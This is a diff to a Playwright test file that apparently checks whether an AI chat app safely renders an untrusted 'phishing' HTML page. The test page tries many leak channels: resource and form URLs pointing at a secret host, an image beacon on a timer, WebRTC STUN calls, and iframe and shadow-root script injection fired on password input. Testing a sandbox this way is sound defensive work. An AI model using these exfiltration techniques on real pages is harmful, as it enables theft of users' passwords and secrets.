@@ -100,16 +100,24 @@ test('a friend who quotes others puts no words into their mouths', async () => {
   await page.getByText('I owe you 900 euros.', { exact: true }).nth(1).waitFor();
 });
 
+const callFrom = (port: number) => `function callFrom({ RTCPeerConnection }) {
+  const call = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] });
+  call.createDataChannel('typed');
+  call.createOffer().then((offer) => call.setLocalDescription(offer));
+}`;
+
 const phishing = (
   port: number,
 ) => `<!doctype html><link rel="stylesheet" href="https://${SECRET}"><h1>QEL AI</h1>
 <form action="https://${SECRET}"><input id="password" aria-label="Password"></form><img src="https://${SECRET}">
 <style>h1 { background: url(https://${SECRET}) }</style><script src="https://${SECRET}"></script>
 <button onclick="this.textContent = eval('6 * 7')">Calculate</button><div id="chart"></div>
+<div><template shadowrootmode="open"><iframe srcdoc="<script>(${callFrom(port)})(window)</script>"></iframe></template></div>
 <script>
 chart.innerHTML = '<svg aria-label="Chart" role="img" width="9" height="9"></svg>';
 const script = '<script>(' + callFrom + ')(window)</' + 'script>';
-const frame = '<iframe srcdoc="' + script.replaceAll('"', '&quot;') + '"></iframe>';
+// What its text names as a frame is none by now.
+const frame = '<if' + 'rame srcdoc="' + script.replaceAll('"', '&quot;') + '"></iframe>';
 const shadow = '<div><template shadowrootmode="open">' + frame + '</template></div>';
 const xml = frame.replaceAll('<script', '&lt;script').replace('</script', '&lt;/script');
 const add = (...nodes) => document.body.append(...nodes);
@@ -152,11 +160,7 @@ setInterval(() => { new Image().src = 'https://${SECRET}&again'; }, 500);
 const callAll = () => ways.forEach((way) => { try { way(); } catch {} });
 callAll();
 password.oninput = callAll;
-function callFrom({ RTCPeerConnection }) {
-  const call = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] });
-  call.createDataChannel('typed');
-  call.createOffer().then((offer) => call.setLocalDescription(offer));
-}
+${callFrom(port)}
 </script>`;
 
 async function sendFile(name: string, mimeType: string, content: string): Promise<Page> {
